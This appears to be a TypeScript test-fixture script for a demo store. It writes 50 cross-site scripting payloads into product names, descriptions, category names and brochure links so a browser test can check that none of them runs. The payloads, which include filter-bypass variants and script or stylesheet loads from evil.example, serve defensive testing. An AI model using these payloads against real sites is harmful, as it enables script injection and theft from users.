// A demo store whose catalogue rows carry script payloads, written into the store's own database
// before the server starts (the catalogue has no write endpoint): product names and HTML
// descriptions, category names, brochure links and titles. Prints where each payload went, as JSON.
// The browser test of untrusted content puts the rest (customer names, addresses) in through the API.
// Usage: node --import tsx contract/reliability/untrustedCatalogue.ts <db file>

import { transaction } from '../../server/src/db/connection';
import { openDb } from '../../server/src/db/open';
import { seedCatalog } from '../../server/src/seed/catalog';
import { seedCustomers } from '../../server/src/seed/customers';

/** Every payload, if it ever ran, sets this flag on the page (or opens a dialog). */
export const FLAG = '__sulvoraXss';

/** 50 ways a text could turn into script: markup, handlers, URLs, template and parser tricks. */
export const PAYLOADS: readonly string[] = [
  `<script>window.${FLAG}=1</script>`,
  `<img src=x onerror="window.${FLAG}=2">`,
  `"><svg onload=window.${FLAG}=3>`,
  `'><img src=x onerror=window.${FLAG}=4>`,
  `<iframe srcdoc="<script>parent.${FLAG}=5</script>"></iframe>`,
  `<a href="javascript:window.${FLAG}=6">اضغط</a>`,
  `<details open ontoggle="window.${FLAG}=7">`,
  `<body onload="window.${FLAG}=8">`,
  `<input autofocus onfocus="window.${FLAG}=9">`,
  `<video><source onerror="window.${FLAG}=10"></video>`,
  `<object data="javascript:window.${FLAG}=11"></object>`,
  `<embed src="javascript:window.${FLAG}=12">`,
  `<form action="javascript:window.${FLAG}=13"><button>ارسال</button></form>`,
  `<meta http-equiv="refresh" content="0;url=javascript:window.${FLAG}=14">`,
  `<base href="javascript:window.${FLAG}=15//">`,
  `<svg><animate onbegin="window.${FLAG}=16" attributeName=x dur=1s>`,
  `<marquee onstart="window.${FLAG}=17">`,
  `<noscript><p title="</noscript><img src=x onerror=window.${FLAG}=18>">`,
  `<math><mtext><table><mglyph><style><img src=x onerror=window.${FLAG}=19>`,
  `<svg><style><img src=x onerror=window.${FLAG}=20></style></svg>`,
  `</script><script>window.${FLAG}=21</script>`,
  `{{constructor.constructor('window.${FLAG}=22')()}}`,
  `\${window.${FLAG}=23}`,
  `<img src="x:x" onerror="eval(atob('d2luZG93Ll9fc3Vsdm9yYVhzcz0yNA=='))">`,
  `<div style="background:url(javascript:window.${FLAG}=25)">`,
  `<style>@import 'https://evil.example/x.css';</style>`,
  `<link rel="stylesheet" href="https://evil.example/x.css">`,
  `<img src="https://evil.example/track.png">`,
  `<a href="data:text/html,<script>window.${FLAG}=29</script>">رابط</a>`,
  `<a href="vbscript:msgbox(30)">رابط</a>`,
  `<svg><a xlink:href="javascript:window.${FLAG}=31"><text x=0 y=20>x</text></a></svg>`,
  `<table background="javascript:window.${FLAG}=32">`,
  `<isindex action="javascript:window.${FLAG}=33" type=image>`,
  `<img src=x onerror=alert(34)>`,
  `<script src="https://evil.example/x.js"></script>`,
  `<template><img src=x onerror=window.${FLAG}=36></template>`,
  `<select autofocus onfocus=window.${FLAG}=37>`,
  `<textarea autofocus onfocus=window.${FLAG}=38>`,
  `javascript:window.${FLAG}=39`,
  `JaVaScRiPt:window.${FLAG}=40`,
  ` javascript:window.${FLAG}=41`,
  `data:text/html;base64,PHNjcmlwdD53aW5kb3cuX19zdWx2b3JhWHNzPTQyPC9zY3JpcHQ+`,
  `<img src=x onerror=window.${FLAG}=43>`,
  `<svg/onload=window.${FLAG}=44>`,
  `"onmouseover="window.${FLAG}=45`,
  `<x onclick=window.${FLAG}=46>اضغط</x>`,
  `<img src=x onerror=window.${FLAG}=47>&lt;b&gt;`,
  `<scr<script>ipt>window.${FLAG}=48</scr</script>ipt>`,
  `\u202e<script>window.${FLAG}=49</script>`,
  `<a href="&#106;avascript:window.${FLAG}=50">رابط</a>`,
];

export interface Placed {
  flag: string;
  payloads: readonly string[];
  /** Featured products: their names and descriptions hold payloads. */
  products: { guid: string; name: string; description: string }[];
  categories: { guid: string; name: string }[];
  brochures: { guid: string; url: string; title: string }[];
  /** Payloads left for the browser test to put in through the API. */
  forCustomers: string[];
}

async function prepare(path: string): Promise<Placed> {
  const db = await openDb({ dbPath: path });
  try {
    await transaction(db, async (tx) => {
      await seedCatalog(tx);
      await seedCustomers(tx);
    });
    let next = 0;
    const take = () => PAYLOADS[next++];
    const placed: Placed = {
      flag: FLAG,
      payloads: PAYLOADS,
      products: [],
      categories: [],
      brochures: [],
      forCustomers: [],
    };
    await transaction(db, async (tx) => {
      const featured = await tx.q
        .selectFrom('products')
        .select('guid')
        .where('is_feature', '=', 1)
        .orderBy('display_order')
        .orderBy('id')
        .limit(12)
        .execute();
      for (const { guid } of featured) {
        const name = take();
        const description = `<p>وصف</p>${take()}`;
        await tx.q
          .updateTable('products')
          .set({ name, full_description: description })
          .where('guid', '=', guid)
          .execute();
        placed.products.push({ guid, name, description });
      }
      const main = await tx.q
        .selectFrom('categories')
        .select('guid')
        .where('parent_guid', 'is', null)
        .orderBy('display_order')
        .orderBy('id')
        .limit(8)
        .execute();
      for (const { guid } of main) {
        const name = take();
        await tx.q.updateTable('categories').set({ name }).where('guid', '=', guid).execute();
        placed.categories.push({ guid, name });
      }
      const brochures = await tx.q
        .selectFrom('brochures')
        .select('guid')
        .where('placement', '=', 'main')
        .orderBy('display_order')
        .orderBy('id')
        .limit(4)
        .execute();
      for (const { guid } of brochures) {
        // Links only: with a destination in the store the slider would never open them.
        const url = PAYLOADS[38 + placed.brochures.length];
        const title = take();
        await tx.q
          .updateTable('brochures')
          .set({ url, title, destination_category: null, destination_product: null })
          .where('guid', '=', guid)
          .execute();
        placed.brochures.push({ guid, url, title });
      }
    });
    placed.forCustomers = PAYLOADS.slice(next);
    return placed;
  } finally {
    await db.q.destroy();
  }
}

const [path] = process.argv.slice(2);
if (!path) {
  console.error('usage: untrustedCatalogue.ts <db file>');
  process.exit(2);
}
console.log(JSON.stringify(await prepare(path)));
